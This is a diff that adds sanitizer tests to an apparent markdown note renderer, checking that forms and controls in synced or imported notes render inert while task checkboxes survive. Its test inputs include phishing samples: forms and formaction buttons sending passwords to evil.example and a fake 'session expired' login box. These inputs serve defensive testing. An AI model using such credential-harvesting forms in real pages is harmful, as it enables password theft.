@@ -157,6 +157,44 @@ describe("hostile content renders inert", () => {
     }
   });
 
+  // A note that arrives by sync or import must not be able to draw a working
+  // form (a fake "session expired" box that sends the password elsewhere).
+  test.each([
+    ["form with action", '<form action="https://evil.example/steal" method="post">x</form>'],
+    ["password input", '<input type="password" name="pw" placeholder="密码">'],
+    ["text and hidden inputs", '<input type="text" value="a"><input type="hidden" name="h" value="b">'],
+    ["a note's own checkbox", '<input type="checkbox" checked>'],
+    ["a checkbox guessing the task mark", '<input type="checkbox" data-pk-task="0" data-task-line="0">'],
+    ["button with formaction", '<button formaction="https://evil.example/" type="submit">登录</button>'],
+    ["input with formaction", '<input type="submit" formaction="https://evil.example/">'],
+    ["select", '<select name="s"><option>a</option><optgroup label="g"><option>b</option></optgroup></select>'],
+    ["textarea", '<textarea name="t">x</textarea>'],
+    ["datalist", '<datalist id="d"><option value="a"></option></datalist>'],
+    ["action and formaction on other elements", '<div action="https://evil.example/" formaction="x" form="f">d</div>'],
+    ["fake session box inside markdown", '> **会话已过期**\n>\n> <form action="https://evil.example"><input type="password"><button>重新登录</button></form>'],
+    ["task placeholder with a guessed mark", '<span data-pk-task="00000000000000000000000000000000" data-task-line="0"></span>'],
+  ])("%s: no form or control survives, task boxes do", (_name, html) => {
+    const md = `- [ ] task\n\n${html}\n\n- [x] done`;
+    for (const out of [renderMarkdown(md, readingWikiHref), renderMarkdown(md), renderInline(html)]) {
+      const d = dom(out);
+      expect(d.querySelector("form, button:not(.code-copy), select, option, textarea, datalist")).toBeNull();
+      for (const input of Array.from(d.querySelectorAll("input"))) {
+        expect(input.getAttribute("type")).toBe("checkbox");
+        expect(input.hasAttribute("disabled")).toBe(true);
+        expect(Array.from(input.attributes, (a) => a.name).sort()).toEqual(
+          expect.arrayContaining(["data-task-line", "disabled", "type"]),
+        );
+        expect(input.hasAttribute("name") || input.hasAttribute("value") || input.hasAttribute("formaction")).toBe(false);
+      }
+      expect(d.querySelector("[action], [formaction], [form], [data-pk-task]")).toBeNull();
+    }
+    const boxes = Array.from(dom(renderMarkdown(md)).querySelectorAll("input"));
+    expect(boxes.map((b) => [b.getAttribute("data-task-line"), b.hasAttribute("checked")])).toEqual([
+      ["0", false],
+      [String(md.split("\n").length - 1), true],
+    ]);
+  });
+
   test("attribute text with a wiki link stays in its attribute", () => {
     const d = dom(renderMarkdown('<span title="[[x&quot; onmouseover=&quot;y]]">s</span>', readingWikiHref));
     const span = d.querySelector("span")!;
